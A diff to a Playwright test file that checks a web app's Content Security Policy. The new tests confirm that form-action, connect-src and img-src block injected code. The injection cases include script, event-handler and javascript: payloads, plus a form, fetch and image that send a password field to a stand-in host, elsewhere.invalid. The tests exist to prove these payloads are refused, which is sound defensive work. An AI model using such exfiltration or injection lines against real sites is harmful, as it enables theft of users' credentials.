@@ -46,7 +46,7 @@ test.describe('content security policy', () => {
     const header = response.headers()['content-security-policy'] ?? '';
     await page.goto('/');
     const meta = await page
-      .locator('meta[http-equiv="Content-Security-Policy"]')
+      .locator('meta[http-equiv="Content-Security-Policy"]:not([data-service-origin])')
       .getAttribute('content');
     expect(header).toBe(`${meta}; frame-ancestors 'none'`);
     const directives = new Map(
@@ -57,6 +57,21 @@ test.describe('content security policy', () => {
     for (const source of scripts.slice(1)) expect(source).toMatch(/^'sha256-[A-Za-z0-9+/=]+'$/);
     expect(directives.get('object-src')).toEqual(["'none'"]);
     expect(directives.get('base-uri')).toEqual(["'self'"]);
+    expect(directives.get('form-action')).toEqual(["'none'"]);
+  });
+
+  test('requests and pictures are narrowed to the stored service address at start', async ({
+    app: page,
+    backend,
+  }) => {
+    const narrowed = page.locator(
+      'meta[http-equiv="Content-Security-Policy"][data-service-origin]',
+    );
+    await expect(narrowed).toHaveAttribute('data-service-origin', backend.url);
+    await expect(narrowed).toHaveAttribute(
+      'content',
+      `connect-src 'self' ${backend.url}; img-src 'self' data: blob: ${backend.url}`,
+    );
   });
 
   test('signing in, the dashboard charts, pictures and the camera work under it', async ({
@@ -114,7 +129,8 @@ test.describe('content security policy', () => {
     expect(await violations(page)).toEqual([]);
   });
 
-  const INJECTIONS: [name: string, inject: (page: Page) => Promise<void>][] = [
+  const ELSEWHERE = 'http://elsewhere.invalid';
+  const INJECTIONS: [name: string, inject: (page: Page) => Promise<void>, refused: string[]][] = [
     [
       'a script written into the served page',
       async (page) => {
@@ -129,6 +145,7 @@ test.describe('content security policy', () => {
         await page.reload();
         await expect(page.getByLabel('Username', { exact: true })).toBeVisible();
       },
+      ['script-src'],
     ],
     [
       'a script element added at run time',
@@ -138,6 +155,7 @@ test.describe('content security policy', () => {
           script.textContent = "(window.injected ??= []).push('element')";
           document.body.append(script);
         }),
+      ['script-src'],
     ],
     [
       'markup with an event handler',
@@ -147,6 +165,7 @@ test.describe('content security policy', () => {
           box.innerHTML = `<img src="data:," onerror="(window.injected ??= []).push('handler')">`;
           document.body.append(box);
         }),
+      ['script-src'],
     ],
     [
       'a javascript: address',
@@ -157,18 +176,60 @@ test.describe('content security policy', () => {
           document.body.append(link);
           link.click();
         }),
+      ['script-src'],
+    ],
+    [
+      'a form sent to another site',
+      (page) =>
+        page.evaluate((target) => {
+          const form = document.createElement('form');
+          form.method = 'post';
+          // A new tab: a blocked navigation of the app's own tab leaves Playwright waiting for
+          // it to finish. Unblocked, either one sends the field to the other site.
+          form.target = '_blank';
+          form.action = `${target}/sign-in`;
+          const field = document.createElement('input');
+          field.name = 'password';
+          field.value = 'taken';
+          form.append(field);
+          document.body.append(form);
+          form.requestSubmit();
+        }, ELSEWHERE),
+      ['form-action'],
+    ],
+    [
+      'a request and a picture sent to another host',
+      (page) =>
+        page.evaluate((target) => {
+          void fetch(`${target}/collect?password=taken`).catch(() => undefined);
+          const img = document.createElement('img');
+          img.src = `${target}/pixel.png?password=taken`;
+          img.alt = '';
+          document.body.append(img);
+        }, ELSEWHERE),
+      ['connect-src', 'img-src'],
     ],
   ];
-  for (const [name, inject] of INJECTIONS) {
-    test(`${name} does not run`, async ({ app: page }) => {
+  for (const [name, inject, refused] of INJECTIONS) {
+    test(`${name} is refused`, async ({ app: page }) => {
+      const reached: string[] = [];
+      await page.context().route(`${ELSEWHERE}/**`, async (route) => {
+        reached.push(route.request().url());
+        await route.fulfill({ status: 204 });
+      });
       await recordViolations(page);
       await page.reload();
       await expect(page.getByLabel('Username', { exact: true })).toBeVisible();
+      const address = page.url();
       await inject(page);
-      await expect
-        .poll(() => violations(page))
-        .toContainEqual(expect.stringMatching(/^script-src/));
+      for (const directive of refused) {
+        await expect
+          .poll(() => violations(page))
+          .toContainEqual(expect.stringMatching(new RegExp(`^${directive}`)));
+      }
       expect(await page.evaluate(() => window.injected)).toBeUndefined();
+      expect(reached).toEqual([]);
+      expect(page.url()).toBe(address);
       // The app itself still runs.
       await typeInto(page.getByLabel('Username', { exact: true }), 'demo', { delay: 40 });
       await expect(page.getByLabel('Username', { exact: true })).toHaveValue('demo');
